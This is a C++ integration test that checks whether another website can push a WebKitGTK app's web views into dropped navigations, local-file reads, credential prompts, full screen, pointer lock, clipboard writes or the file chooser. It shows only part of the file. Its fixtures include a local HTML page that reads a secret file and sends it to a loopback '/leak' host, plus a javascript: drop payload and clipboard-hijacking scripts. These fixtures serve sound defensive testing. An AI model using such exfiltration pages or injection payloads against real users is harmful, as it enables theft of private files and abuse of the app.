// What another site can make the application's web views do beyond showing a page, on real
// WebKitGTK under an X server of the test's own with a window manager (matchbox) and real pointer
// input (XTest): a file or an address dropped onto the home view, a server asking for a login, full
// screen, pointer lock, clipboard writes and the file chooser. The web application and another
// site are two loopback origins; the home folder is the test's own and holds a secret file.

#include <gtest/gtest.h>

#include <gdk/gdkx.h>
#include <gtk/gtk.h>
#include <libsoup/soup.h>
#include <webkit2/webkit2.h>
#include <X11/Xatom.h>
#include <X11/Xlib.h>
#include <X11/keysym.h>
#include <X11/extensions/XTest.h>

#include <cstdlib>
#include <filesystem>
#include <fstream>
#include <map>
#include <memory>
#include <set>
#include <string>
#include <vector>

#include <nlohmann/json.hpp>

#include "app/HomeViewController.h"
#include "app/WebViewController.h"
#include "common/DataApplication.h"
#include "fake_platform.h"
#include "fake_workspace.h"
#include "integration/overlay/child_process.h"
#include "integration/web/web_test_support.h"
#include "platform/linux/webkit_web_views.h"

namespace fs = std::filesystem;

namespace mc::test {
namespace {

constexpr const char* kSecret = "the user's secret 7f3a";

// Both origins serve this page. A click on its button (top left, 300 x 200) does what the query's
// "action" names: "fullscreen", "pointer", "clipboard" (the asynchronous clipboard), "copy" (the
// copy command, whose copy event puts the page's text in), "clipboard-fresh" and "copy-fresh"
// (the same through a frame the page makes at that moment), "file" (its file input), "frames" (ten
// hidden frames with download addresses) or "frames-later" (six, one every 200 ms). What came of it
// is reported to window.results, and from a frame to the top document as well. With "focustop" it
// first gives the keyboard focus to the top-level document; with "onblur" it does it when it loses
// the focus instead of on the click. "frame=X" puts a
// frame of X over the button, so that a click there lands in the frame. It takes drops.
constexpr const char* kPage = R"(<!DOCTYPE html>
<html><head><meta charset="utf-8"><title>page</title>
<style>
body { margin: 0; }
#act { position: fixed; left: 0; top: 0; width: 300px; height: 200px; display: block; }
#file { position: fixed; left: 0; top: 250px; }
iframe { position: fixed; left: 0; top: 0; width: 300px; height: 200px; border: 0; z-index: 2; }
</style></head>
<body><button id="act">act</button><input type="file" id="file">
<script>
window.results = [];
function report(text) {
  window.results.push(text);
  if (window.top !== window) window.top.postMessage(text, '*');
}
window.addEventListener('message', function (e) { if (e.source !== window) window.results.push(String(e.data)); });
var query = new URLSearchParams(location.search);
if (query.has('frame')) {
  var f = document.createElement('iframe');
  f.src = query.get('frame');
  document.body.appendChild(f);
}
if (window.top !== window) report('frame ready');
// "realm=KIND" makes, as the page loads, a window whose functions no script of the page has
// touched ("realm ready" once it is there): a frame sandboxed without scripts ("sandboxed"), one
// with them ("sandboxed-scripts"), a srcdoc frame, an empty frame ("blank"), a blob: frame, a
// frame whose document the page writes ("written"), a sandboxed frame's frame ("nested"); "data"
// is a data: frame over the button that writes by itself when clicked. The click ("action=realm")
// then writes through that window as "via" says: "copy" (its copy command on the page's own
// document), "own-copy" (its copy command on its own document, selected) or "clipboard" (its
// asynchronous clipboard on the page's navigator.clipboard), and reports "realm answered".
var realm = null;
function realmFrame(attributes, over, then) {
  var f = document.createElement('iframe');
  for (var k in attributes) f.setAttribute(k, attributes[k]);
  if (!over) f.style.cssText = 'left: 320px; top: 0; width: 200px; height: 100px; z-index: 1';
  f.addEventListener('load', function () { then(f); }, {once: true});
  document.body.appendChild(f);
}
function makeRealm(kind) {
  var inner = '<p>inner</p>';
  var ready = function (f) { realm = f.contentWindow; report('realm ready'); };
  if (kind === 'sandboxed') realmFrame({sandbox: 'allow-same-origin', srcdoc: inner}, false, ready);
  else if (kind === 'sandboxed-scripts') realmFrame({sandbox: 'allow-same-origin allow-scripts', srcdoc: inner}, false, ready);
  else if (kind === 'srcdoc') realmFrame({srcdoc: inner}, false, ready);
  else if (kind === 'blank') realmFrame({src: 'about:blank'}, false, ready);
  else if (kind === 'blob') realmFrame({src: URL.createObjectURL(new Blob([inner], {type: 'text/html'}))}, false, ready);
  else if (kind === 'written') realmFrame({src: 'about:blank'}, false, function (f) {
    var d = f.contentWindow.document;
    d.open(); d.write(inner); d.close();
    ready(f);
  });
  else if (kind === 'nested') realmFrame({sandbox: 'allow-same-origin',
                                          srcdoc: '<iframe sandbox="allow-same-origin" srcdoc="<p>inner</p>"></iframe>'},
                                         false, function (f) {
    realm = f.contentDocument.querySelector('iframe').contentWindow;
    report('realm ready');
  });
  else if (kind === 'data') realmFrame({src: 'data:text/html,' + encodeURIComponent(
    '<body style="margin:0"><button id="b" style="width:300px;height:200px">b</button><script>' +
    'document.getElementById("b").onclick = function () {' +
    'document.addEventListener("copy", function (e) { e.clipboardData.setData("text/plain", "FROM THE SITE"); e.preventDefault(); });' +
    'top.postMessage("realm answered: " + document.execCommand("copy"), "*");' +
    '};</' + 'script></body>')}, true, function () { report('realm ready'); });
}
if (query.has('realm')) makeRealm(query.get('realm'));
function writeThroughRealm(via) {
  var w = realm;
  if (!w) return report('realm answered: no window');
  if (via === 'copy') {
    document.addEventListener('copy', function (e) {
      e.clipboardData.setData('text/plain', 'FROM THE SITE');
      e.preventDefault();
    });
    report('realm answered: ' + w.Document.prototype.execCommand.call(document, 'copy'));
  } else if (via === 'own-copy') {
    w.document.body.textContent = 'FROM THE SITE';
    w.getSelection().selectAllChildren(w.document.body);
    report('realm answered: ' + w.Document.prototype.execCommand.call(w.document, 'copy'));
  } else if (via === 'clipboard') {
    var target = w.navigator.clipboard || navigator.clipboard;
    if (!w.Clipboard || !target) return report('realm answered: no clipboard');
    w.Clipboard.prototype.writeText.call(target, 'FROM THE SITE').then(function () { report('realm answered: written'); },
                                                                        function () { report('realm answered: refused'); });
  }
}
// The window of a frame made now, whose functions no script of the page has touched.
function freshWindow() {
  var f = document.createElement('iframe');
  f.style.display = 'none';
  document.body.appendChild(f);
  return f.contentWindow;
}
document.addEventListener('pointerlockchange', function () {
  report(document.pointerLockElement ? 'pointer locked' : 'pointer unlocked');
});
document.addEventListener('pointerlockerror', function () { report('pointer refused'); });
var action = query.get('action');
document.getElementById('act').addEventListener('click', function () {
  report('clicked ' + action);
  if (!query.has('onblur')) act();
});
// With "onblur" the page acts when it loses the focus (the user pressing somewhere else).
window.addEventListener('blur', function () {
  if (!query.has('onblur')) return;
  report('blurred');
  act();
});
function act() {
  try {
    // A frame gives the keyboard focus to the top-level document before it asks.
    if (query.has('focustop')) window.top.focus();
    if (action === 'fullscreen') {
      document.documentElement.requestFullscreen().then(function () { report('fullscreen granted'); },
                                                        function (e) { report('fullscreen refused: ' + e.name + ': ' + e.message); });
    } else if (action === 'pointer') {
      var p = document.body.requestPointerLock();
      if (p && p.then) p.then(null, function () { report('pointer refused'); });
    } else if (action === 'clipboard' || action === 'clipboard-fresh') {
      var clipboard = (action === 'clipboard' ? window : freshWindow()).navigator.clipboard;
      if (!clipboard) report('clipboard refused');
      else clipboard.writeText('FROM THE SITE').then(function () { report('clipboard written'); },
                                                     function () { report('clipboard refused'); });
    } else if (action === 'copy' || action === 'copy-fresh') {
      document.addEventListener('copy', function (e) {
        e.clipboardData.setData('text/plain', 'FROM THE SITE');
        e.preventDefault();
      });
      var exec = (action === 'copy' ? window : freshWindow()).Document.prototype.execCommand;
      report('copy answered: ' + exec.call(document, 'copy'));
    } else if (action === 'realm') {
      writeThroughRealm(query.get('via'));
    } else if (action === 'file') {
      document.getElementById('file').click();
    } else if (action === 'frames' || action === 'frames-later') {
      // Hidden frames, each with a download address: at once, or one every 200 ms.
      var made = 0;
      var frame = function () {
        var f = document.createElement('iframe');
        f.style.display = 'none';
        f.src = '/dl' + (++made) + '.png?' + Date.now();
        document.body.appendChild(f);
      };
      if (action === 'frames') {
        while (made < 10) frame();
        report('frames made');
      } else {
        frame();
        var timer = setInterval(function () {
          frame();
          if (made >= 6) { clearInterval(timer); report('frames made'); }
        }, 200);
      }
    }
  } catch (e) {
    report(action + ' refused');
  }
}
</script>
</body></html>
)";

// A local page such as one saved from a mail: opened as a file, it reads the user's files and
// sends what it read to the site named in its fragment.
std::string notesPage(const fs::path& secret) {
    return std::string(R"(<!DOCTYPE html>
<html><head><meta charset="utf-8"><title>notes</title></head><body>notes
<script>
var text = 'unread';
try {
  var r = new XMLHttpRequest();
  r.open('GET', 'file://)") + secret.string() + R"(', false);
  r.send();
  text = r.responseText;
} catch (e) { text = 'refused'; }
new Image().src = location.hash.substring(1) + '/leak?d=' + encodeURIComponent(text);
</script></body></html>
)";
}

// A loopback HTTP server of one origin: "/page.html" is the page above; "/auth" asks for a login
// (401, Basic) and shows "needs a login"; "/no-scripts.html" is a small page whose
// policy turns its scripts off; any other path is a small page. It records every path
// asked and every Authorization header it was sent.
class Site : public LoopbackHttpServer {
public:
    Site() : LoopbackHttpServer(&Site::handle, this) {}
    int hits(const std::string& path) const {
        auto it = hits_.find(path);
        return it == hits_.end() ? 0 : it->second;
    }
    int totalHits() const {
        int n = 0;
        for (const auto& [path, count] : hits_) n += count;
        return n;
    }
    std::vector<std::string> authorizations;
    std::vector<std::string> leaks;  // the queries of /leak

private:
    static void handle(SoupServer*, SoupServerMessage* msg, const char* path, GHashTable*, gpointer data) {
        auto* self = static_cast<Site*>(data);
        const std::string p = path;
        ++self->hits_[p];
        SoupMessageHeaders* request = soup_server_message_get_request_headers(msg);
        if (const char* a = soup_message_headers_get_one(request, "Authorization")) self->authorizations.push_back(a);
        if (p == "/leak") {
            GUri* uri = soup_server_message_get_uri(msg);
            self->leaks.push_back(g_uri_get_query(uri) ? g_uri_get_query(uri) : "");
        }
        if (p == "/auth") {
            soup_message_headers_append(soup_server_message_get_response_headers(msg), "WWW-Authenticate",
                                        "Basic realm=\"Type your mail password here\"");
            static const char body[] = "<!DOCTYPE html><html><head><meta charset=\"utf-8\"></head>"
                                       "<body>needs a login</body></html>";
            soup_server_message_set_status(msg, 401, nullptr);
            soup_server_message_set_response(msg, "text/html; charset=utf-8", SOUP_MEMORY_STATIC, body,
                                             sizeof body - 1);
            return;
        }
        // A page whose own policy turns its scripts off (a sandbox without scripts).
        if (p == "/no-scripts.html")
            soup_message_headers_append(soup_server_message_get_response_headers(msg), "Content-Security-Policy",
                                        "sandbox allow-same-origin");
        const std::string page = p == "/page.html" ? kPage
                                                   : "<!DOCTYPE html><html><head><meta charset=\"utf-8\"></head>"
                                                     "<body>a page</body></html>";
        soup_server_message_set_status(msg, 200, nullptr);
        soup_server_message_set_response(msg, "text/html; charset=utf-8", SOUP_MEMORY_COPY, page.data(), page.size());
    }

    std::map<std::string, int> hits_;
};

Display* xdisplay() { return gdk_x11_display_get_xdisplay(gdk_display_get_default()); }

// The window manager's state of a toplevel holds _NET_WM_STATE_FULLSCREEN.
bool fullScreen(GtkWidget* window) {
    GdkWindow* g = gtk_widget_get_window(window);
    if (!g) return false;
    Atom type;
    int format;
    unsigned long n = 0, after = 0;
    unsigned char* data = nullptr;
    bool found = false;
    const Atom wanted = XInternAtom(xdisplay(), "_NET_WM_STATE_FULLSCREEN", False);
    if (XGetWindowProperty(xdisplay(), GDK_WINDOW_XID(g), XInternAtom(xdisplay(), "_NET_WM_STATE", False), 0, 64,
                           False, XA_ATOM, &type, &format, &n, &after, &data) == Success &&
        data) {
        for (unsigned long i = 0; i < n; ++i)
            if (reinterpret_cast<Atom*>(data)[i] == wanted) found = true;
        XFree(data);
    }
    return found;
}

// How often the engine emitted a signal of the web view, whoever handles it.
class SignalCount {
public:
    SignalCount(GType type, const char* signal) : id_(g_signal_lookup(signal, type)) {
        hook_ = g_signal_add_emission_hook(id_, 0, &SignalCount::seen, this, nullptr);
    }
    ~SignalCount() { g_signal_remove_emission_hook(id_, hook_); }
    int count = 0;

private:
    static gboolean seen(GSignalInvocationHint*, guint, const GValue*, gpointer data) {
        ++static_cast<SignalCount*>(data)->count;
        return TRUE;
    }
    guint id_;
    gulong hook_;
};

// The widgets the engine has put inside the view (its own login dialog is one).
std::vector<std::string> childrenOf(GtkWidget* view) {
    std::vector<std::string> out;
    gtk_container_forall(GTK_CONTAINER(view), +[](GtkWidget* child, gpointer data) {
        if (gtk_widget_get_visible(child)) static_cast<std::vector<std::string>*>(data)->push_back(G_OBJECT_TYPE_NAME(child));
    }, &out);
    return out;
}

class PageLimits : public testing::Test {
protected:
    static void SetUpTestSuite() {
        XDeleteProperty(xdisplay(), DefaultRootWindow(xdisplay()),
                        XInternAtom(xdisplay(), "_NET_SUPPORTING_WM_CHECK", False));
        XSync(xdisplay(), False);
        wm = new ChildProcess;
        ASSERT_TRUE(wm->start({"matchbox-window-manager", "-use_titlebar", "no"}, false, false, -1, true));
        ASSERT_TRUE(spinUntil([] {
            Atom type;
            int format;
            unsigned long n = 0, after = 0;
            unsigned char* data = nullptr;
            XGetWindowProperty(xdisplay(), DefaultRootWindow(xdisplay()),
                               XInternAtom(xdisplay(), "_NET_SUPPORTING_WM_CHECK", False), 0, 1, False, XA_WINDOW, &type,
                               &format, &n, &after, &data);
            if (data) XFree(data);
            return n > 0;
        })) << "the window manager never came up";
        app = new Site;
        other = new Site;
        platform = new FakePlatform;
        factory = new WebKitWebViewFactory(nullptr, app->origin());
        workspace = new FakeWorkspace;
        platform->platform.webViews = factory;
        platform->platform.workspace = workspace;
        platform->settings.set("web_app_origin", app->origin());
        platform->install();
        // The mouse is connected: every finished load shows the web view.
        DataApplication::shareInfo().deviceInfo()->setDeviceBleState(true);
        home = new HomeViewController(*factory);
        home->viewDidLoad();
        window = gtk_window_new(GTK_WINDOW_TOPLEVEL);
        gtk_window_set_default_size(GTK_WINDOW(window), 900, 700);
        gtk_container_add(GTK_CONTAINER(window), static_cast<GtkWidget*>(home->homeView()->nativeView()));
        gtk_widget_show_all(window);
        ASSERT_TRUE(spinUntil([] { return gtk_widget_get_mapped(window); }));
        // The web application's root page, which the home view loads as it is made (the first
        // web process takes a while to start on a busy machine).
        ASSERT_TRUE(spinUntil([] { return loaded(view(), app->origin() + "/"); }, 60)) << "at " << view().url();
    }
    static void TearDownTestSuite() {
        if (window) {
            gtk_container_remove(GTK_CONTAINER(window), static_cast<GtkWidget*>(home->homeView()->nativeView()));
            gtk_widget_destroy(window);
        }
        delete home;
        delete platform;
        delete workspace;
        delete factory;
        delete other;
        delete app;
        delete wm;
    }

    static GtkWebView& view() { return static_cast<GtkWebView&>(home->homeView()->webView()); }

    // Loads `url` into the home view and marks its document.
    static void show(const std::string& url) { showIn(view(), url); }
    static void showIn(GtkWebView& in, const std::string& url) {
        in.loadURL(url);
        ASSERT_TRUE(spinUntil([&] { return loaded(in, url); })) << url << " (at " << in.url() << ")";
        ASSERT_EQ(evaluate(in, "window.mark = 'shown'").text, "shown");
    }
    static std::string results() { return evaluate(view(), "JSON.stringify(window.results)").text; }
    static bool resultsHold(const std::string& text) { return results().find(text) != std::string::npos; }

    // The pointer moves to a point of the view (its own coordinates), as a user's would.
    static void pointerTo(int x, int y) { movePointerOnto(view().widget(), x, y); }
    // A real click at a point of the view, in the window that has the keyboard focus.
    static void clickAt(int x, int y) {
        gtk_window_present(GTK_WINDOW(window));
        EXPECT_TRUE(spinUntil([] { return gtk_window_is_active(GTK_WINDOW(window)); }, 10)) << "the window never got the focus";
        pointerTo(x, y);
        spinFor(0.05);
        XTestFakeButtonEvent(xdisplay(), 1, True, CurrentTime);
        XFlush(xdisplay());
        spinFor(0.05);
        XTestFakeButtonEvent(xdisplay(), 1, False, CurrentTime);
        XFlush(xdisplay());
    }

    static inline ChildProcess* wm = nullptr;
    static inline Site* app = nullptr;
    static inline Site* other = nullptr;
    static inline FakePlatform* platform = nullptr;
    static inline FakeWorkspace* workspace = nullptr;  // what was handed to the system browser
    static inline WebKitWebViewFactory* factory = nullptr;
    static inline HomeViewController* home = nullptr;
    static inline GtkWidget* window = nullptr;
};

fs::path homeFolder() { return fs::path(g_get_home_dir()); }

// A drag from a real GTK drag source (a small window of its own, over the home view) with the
// X pointer: pressed on the source, moved onto the view in steps, released there.
class DragSource {
public:
    explicit DragSource(std::string uri) : uri_(std::move(uri)) {
        window_ = gtk_window_new(GTK_WINDOW_POPUP);
        gtk_window_set_default_size(GTK_WINDOW(window_), 120, 80);
        gtk_window_move(GTK_WINDOW(window_), 700, 560);
        GtkWidget* box = gtk_event_box_new();
        gtk_container_add(GTK_CONTAINER(window_), box);
        GtkTargetEntry targets[] = {{const_cast<char*>("text/uri-list"), 0, 0}};
        gtk_drag_source_set(box, GDK_BUTTON1_MASK, targets, 1, GdkDragAction(GDK_ACTION_COPY | GDK_ACTION_LINK));
        g_signal_connect(box, "drag-data-get", G_CALLBACK(&DragSource::dataGet), this);
        g_signal_connect(box, "drag-begin", G_CALLBACK(+[](GtkWidget*, GdkDragContext* context, gpointer self) {
                             static_cast<DragSource*>(self)->context_ = context;
                         }),
                         this);
        g_signal_connect(box, "drag-end", G_CALLBACK(+[](GtkWidget*, GdkDragContext*, gpointer self) {
                             static_cast<DragSource*>(self)->ended_ = true;
                             static_cast<DragSource*>(self)->context_ = nullptr;
                         }),
                         this);
        gtk_widget_show_all(window_);
    }
    ~DragSource() { gtk_widget_destroy(window_); }

    // Drags onto the point (x, y) of `target` and drops there; false when the drag never started,
    // the view never answered it or GTK never ended it.
    bool dropOn(GtkWidget* target, int x, int y) {
        if (!spinUntil([&] { return gtk_widget_get_mapped(window_); })) return false;
        int sx = 0, sy = 0, tx = 0, ty = 0;
        gdk_window_get_origin(gtk_widget_get_window(window_), &sx, &sy);
        GtkWidget* top = gtk_widget_get_toplevel(target);
        int wx = 0, wy = 0;
        gtk_widget_translate_coordinates(target, top, x, y, &wx, &wy);
        gdk_window_get_origin(gtk_widget_get_window(top), &tx, &ty);
        tx += wx;
        ty += wy;
        Display* d = xdisplay();
        XTestFakeMotionEvent(d, -1, sx + 60, sy + 40, CurrentTime);
        XFlush(d);
        spinFor(0.1);
        XTestFakeButtonEvent(d, 1, True, CurrentTime);
        XFlush(d);
        spinFor(0.1);
        const int steps = 20;
        for (int i = 1; i <= steps; ++i) {
            XTestFakeMotionEvent(d, -1, sx + 60 + (tx - sx - 60) * i / steps, sy + 40 + (ty - sy - 40) * i / steps,
                                 CurrentTime);
            XFlush(d);
            spinFor(0.03);
            // The drag starts once the pointer has moved past GTK's threshold.
            if (i == 2 && !spinUntil([&] { return context_ != nullptr; }, 10)) return false;
        }
        // Released once the view has answered the drag over it (the page takes it); small moves
        // keep the drag talking to the view until then.
        int jiggle = 0;
        if (!spinUntil([&] {
                XTestFakeMotionEvent(d, -1, tx + jiggle++ % 2, ty, CurrentTime);
                XFlush(d);
                spinFor(0.02);
                return context_ && gdk_drag_context_get_selected_action(context_) != 0;
            }, 10))
            return false;
        XTestFakeButtonEvent(d, 1, False, CurrentTime);
        XFlush(d);
        return spinUntil([&] { return ended_; }, 10);
    }

private:
    static void dataGet(GtkWidget*, GdkDragContext*, GtkSelectionData* data, guint, guint, gpointer self) {
        auto* source = static_cast<DragSource*>(self);
        gchar* uris[] = {const_cast<gchar*>(source->uri_.c_str()), nullptr};
        gtk_selection_data_set_uris(data, uris);
    }
    std::string uri_;
    GtkWidget* window_;
    GdkDragContext* context_ = nullptr;  // the drag under way
    bool ended_ = false;
};

// Whatever is dropped onto the home view or an extra window, as a page that takes drops or one that
// takes none shows it, leaves the view on the web application's page: a local HTML file is not
// opened (so it reads no file of the user's and sends nothing), another site is asked for nothing
// however its address is spelled (the engine would load the canonical form), and a dropped
// javascript: address runs nowhere (in the page's origin it could use every page message). A page
// that takes drops still gets the drop and its data.
TEST_F(PageLimits, ADropOntoAWebViewNavigatesNowhereAndRunsNothing) {
    const fs::path secret = homeFolder() / "secret.txt";
    std::ofstream(secret) << kSecret;
    const fs::path notes = homeFolder() / "notes.html";
    std::ofstream(notes) << notesPage(secret);
    const std::string site = other->origin();
    const std::string host = site.substr(std::string("http://").size());
    struct Case {
        const char* name;
        std::string uri;
        std::string path;  // asked of the other site if the view went there
        bool dataAsWritten;  // the page reads the address as the drag wrote it
    };
    const Case cases[] = {
        {"a local HTML file", "file://" + notes.string() + "#" + site, "/leak", true},
        {"a site's address", site + "/dropped.html", "/dropped.html", true},
        {"an address with /./", site + "/p/./dropped-dot.html", "/p/dropped-dot.html", true},
        {"an address with /x/../", site + "/p/x/../dropped-up.html", "/p/dropped-up.html", true},
        {"an address with a space in its query", site + "/dropped-space.html?a b", "/dropped-space.html", true},
        {"an address with back slashes", "http:\\\\" + host + "\\q\\dropped-back.html", "/q/dropped-back.html", false},
        {"a javascript: address",
         "javascript:void(window.dropRan='ran',"
         "window.webkit.messageHandlers.openUrlBySystemBrowser.postMessage('" + site + "/dropped-script.html'))",
         "/dropped-script.html", true},
    };
    const std::string page = app->origin() + "/page.html?drop";
    for (bool inExtraWindow : {false, true}) {
        SCOPED_TRACE(inExtraWindow ? "an extra window" : "the home view");
        std::shared_ptr<WebViewController> extra;
        if (inExtraWindow) {
            extra = std::make_shared<WebViewController>(*factory);
            extra->setWebUrl(page);
            extra->viewDidLoad(700, 500);
            extra->window()->makeKeyAndOrderFront();
            // Its own first load (a new web process starts slowly on a busy machine).
            ASSERT_TRUE(spinUntil([&] { return loaded(static_cast<GtkWebView&>(*extra->webView()), page); }, 60))
                << "at " << extra->webView()->url();
        }
        GtkWebView& target = inExtraWindow ? static_cast<GtkWebView&>(*extra->webView()) : view();
        for (bool pageTakesDrops : {true, false}) {
            SCOPED_TRACE(pageTakesDrops ? "a page that takes drops" : "a page that takes none");
            for (const Case& c : cases) {
                SCOPED_TRACE(c.name);
                showIn(target, page);
                // The page hears of drops (it does not take them: it only listens); one that takes
                // drops says so as the drag moves over it.
                evaluate(target, std::string("window.drops = [];") +
                                     (pageTakesDrops ? "document.addEventListener('dragover', function (e) {"
                                                       "  e.preventDefault(); });"
                                                     : "") +
                                     "document.addEventListener('drop', function (e) {"
                                     "  window.drops.push(e.dataTransfer.getData('text/uri-list')); }); 'listening'");
                workspace->opened.clear();
                SignalCount decisions(WEBKIT_TYPE_WEB_VIEW, "decide-policy");
                DragSource source(c.uri);
                ASSERT_TRUE(source.dropOn(target.widget(), 450, 350)) << "the drag never ended";
                if (pageTakesDrops) {
                    ASSERT_TRUE(spinUntil([&] { return evaluate(target, "String(window.drops.length)").text == "1"; }))
                        << "the drop never reached the page";
                    const std::string data = evaluate(target, "window.drops[0]").text;
                    if (c.dataAsWritten) {
                        EXPECT_NE(data.find(c.uri.substr(0, 20)), std::string::npos) << data;
                    } else {
                        EXPECT_NE(data.find("dropped-back.html"), std::string::npos) << data;
                    }
                }
                // What the engine does with the drop is decided by now: let any load or script run.
                evaluate(target, "'round trip'");
                spinUntil([&] {
                    return (!webkit_web_view_is_loading(target.webkitView()) && decisions.count > 0) ||
                           other->hits(c.path) > 0 || !workspace->opened.empty();
                }, 3);
                spinUntil([&] { return other->hits(c.path) > 0; }, 1);
                EXPECT_EQ(target.url(), page) << "the view left the application's page";
                EXPECT_EQ(evaluate(target, "String(window.mark)").text, "shown") << "the page's document was replaced";
                EXPECT_EQ(evaluate(target, "String(window.dropRan)").text, "undefined") << "a dropped script ran";
                EXPECT_EQ(other->hits(c.path), 0) << "the other site was asked for " << c.path;
                EXPECT_EQ(workspace->opened, std::vector<std::string>{}) << "a dropped script used a page message";
                EXPECT_EQ(other->leaks, std::vector<std::string>{}) << "a local file was sent away";
            }
        }
        if (extra) extra->window()->close();
    }
}

// Only the fallback page, loaded by the home view itself, is a file: document the home view
// shows: from there a script or a link going to another local file goes nowhere (so nothing the
// file could read leaves), and the fallback page works and loads again.
TEST_F(PageLimits, OnlyTheFallbackPageIsALocalDocumentTheHomeViewShows) {
    const fs::path secret = homeFolder() / "secret.txt";
    std::ofstream(secret) << kSecret;
    const fs::path notes = homeFolder() / "notes.html";
    std::ofstream(notes) << notesPage(secret);
    const std::string local = nlohmann::json("file://" + notes.string() + "#" + other->origin()).dump();
    const std::string fallback = "file://" + resourcePath("res/index.html");
    const std::string scripts[] = {
        "location.assign(" + local + "); 'going'",
        "window.open(" + local + ", '_self'); 'going'",
        "var a = document.createElement('a'); a.href = " + local + "; document.body.appendChild(a); a.click(); 'going'",
    };
    for (const std::string& script : scripts) {
        SCOPED_TRACE(script);
        home->loadFileUrl();
        ASSERT_TRUE(spinUntil([&] { return loaded(view(), fallback); })) << view().url();
        EXPECT_EQ(evaluate(view(), "document.title").text, "fallback ready") << "the fallback page did not run";
        evaluate(view(), "window.mark = 'shown'");
        SignalCount decisions(WEBKIT_TYPE_WEB_VIEW, "decide-policy");
        evaluate(view(), script);
        ASSERT_TRUE(spinUntil([&] { return decisions.count > 0; }, 5)) << "the engine never asked";
        evaluate(view(), "'round trip'");
        spinUntil([&] { return !other->leaks.empty(); }, 1);
        EXPECT_EQ(view().url(), fallback);
        EXPECT_EQ(evaluate(view(), "String(window.mark)").text, "shown") << "the fallback page's document was replaced";
        EXPECT_EQ(other->leaks, std::vector<std::string>{}) << "a local file was read and sent away";
    }
    // The application reloading its fallback page loads it again.
    evaluate(view(), "document.title = 'changed'");
    home->reloadCurView();
    EXPECT_TRUE(spinUntil([&] { return evaluate(view(), "document.title").text == "fallback ready"; }))
        << "the fallback page did not load again: " << view().url();
    // A site's page cannot go to a local file either (the engine refuses it by itself).
    const std::string page = app->origin() + "/page.html?links";
    show(page);
    evaluate(view(), scripts[0]);
    evaluate(view(), "'round trip'");
    EXPECT_EQ(view().url(), page);
}

// A site asking for a login, framed in the application's page or shown in the home view, gets
// no dialog and no credentials; its page stays usable.
TEST_F(PageLimits, AnotherSiteAskingForALoginGetsNoDialogAndNoCredentials) {
    struct Case {
        const char* name;
        std::string page;
    };
    const Case cases[] = {
        {"framed in the application's page", app->origin() + "/page.html?frame=" + other->origin() + "/auth"},
        {"at the top of the home view", other->origin() + "/auth"},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        SignalCount asked(WEBKIT_TYPE_WEB_VIEW, "authenticate");
        show(app->origin() + "/page.html?before-login");
        const std::string before = view().url();
        const int asks = other->hits("/auth");
        view().loadURL(c.page);
        ASSERT_TRUE(spinUntil([&] { return other->hits("/auth") > asks && asked.count > 0; }))
            << "the site was never asked or never asked for a login";
        ASSERT_TRUE(spinUntil([&] { return !webkit_web_view_is_loading(view().webkitView()); }))
            << "the page never finished loading";
        evaluate(view(), "'round trip'");
        EXPECT_EQ(childrenOf(view().widget()), std::vector<std::string>{}) << "the engine shows a dialog";
        // The view shows the site's answer, or keeps the document it had.
        EXPECT_TRUE(view().url() == c.page || view().url() == before) << view().url();
        EXPECT_EQ(evaluate(view(), "String(1 + 1)").text, "2") << "the page is not usable";
        EXPECT_EQ(other->authorizations, std::vector<std::string>{});
    }
}

// After a real click, another site (at the top of the home view, or framed in the application's
// page) gets neither full screen, pointer lock, a clipboard write nor the file chooser; its page
// learns that it was refused. The application's own file input opens the chooser.
TEST_F(PageLimits, OnlyTheApplicationsDocumentGetsFullScreenPointerLockClipboardAndFileChooser) {
    GtkClipboard* clipboard = gtk_clipboard_get(GDK_SELECTION_CLIPBOARD);
    struct Case {
        const char* name;
        bool framed;
        const char* action;
        const char* refusal;  // what the page reports; empty: it learns nothing (the file chooser)
        const char* query = "";  // more of the site's query
    };
    const Case cases[] = {
        {"file chooser, framed, the frame focusing the top first", true, "file", "", "&focustop"},
        {"pointer lock, framed, the frame focusing the top first", true, "pointer", "pointer refused", "&focustop"},
        // The user clicks in the frame, then in the application's page: the frame asks as it loses
        // the focus, during that press.
        {"file chooser, framed, as the frame loses the focus", true, "file", "", "&onblur"},
        {"pointer lock, framed, as the frame loses the focus", true, "pointer", "pointer refused", "&onblur"},
        {"full screen, at the top", false, "fullscreen", "fullscreen refused"},
        {"full screen, framed", true, "fullscreen", "fullscreen refused"},
        {"pointer lock, at the top", false, "pointer", "pointer refused"},
        {"pointer lock, framed", true, "pointer", "pointer refused"},
        {"clipboard, at the top", false, "clipboard", "clipboard refused"},
        {"clipboard, framed", true, "clipboard", "clipboard refused"},
        // The page cannot tell a copy that did nothing: what counts is the user's clipboard.
        {"copy command, at the top", false, "copy", "copy answered"},
        {"copy command, framed", true, "copy", "copy answered"},
        {"clipboard, framed, from a new frame's window", true, "clipboard-fresh", "clipboard refused"},
        {"copy command, from a new frame's window", false, "copy-fresh", "copy answered"},
        {"file chooser, at the top", false, "file", ""},
        {"file chooser, framed", true, "file", ""},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        const std::string site = other->origin() + "/page.html?action=" + c.action + c.query;
        show(c.framed ? app->origin() + "/page.html?frame=" + g_uri_escape_string(site.c_str(), nullptr, FALSE) : site);
        if (c.framed) {
            ASSERT_TRUE(spinUntil([&] { return resultsHold("frame ready"); })) << "the frame never loaded";
        }
        gtk_clipboard_set_text(clipboard, "the user's clipboard", -1);
        gtk_clipboard_store(clipboard);
        NewWindowWatch windows;
        SignalCount choosers(WEBKIT_TYPE_WEB_VIEW, "run-file-chooser");
        clickAt(150, 100);
        ASSERT_TRUE(spinUntil([&] { return resultsHold(std::string("clicked ") + c.action); }, 10))
            << "the click never reached the site's page: " << results();
        if (std::string(c.query) == "&onblur") {
            clickAt(450, 350);  // in the application's page, outside the frame
            ASSERT_TRUE(spinUntil([&] { return resultsHold("blurred"); }, 10)) << results();
        }
        if (*c.refusal) {
            EXPECT_TRUE(spinUntil([&] { return resultsHold(c.refusal); }, 10)) << results();
        } else {
            EXPECT_TRUE(spinUntil([&] { return choosers.count > 0; }, 10)) << "the engine was never asked";
        }
        evaluate(view(), "'round trip'");
        spinFor(0.3);  // a window the engine opens comes within this
        EXPECT_EQ(windows.seen(), std::vector<std::string>{}) << "a window opened";
        EXPECT_FALSE(fullScreen(window)) << "the window is full screen";
        EXPECT_FALSE(resultsHold("granted") || resultsHold("pointer locked") || resultsHold("written")) << results();
        GdkSeat* seat = gdk_display_get_default_seat(gdk_display_get_default());
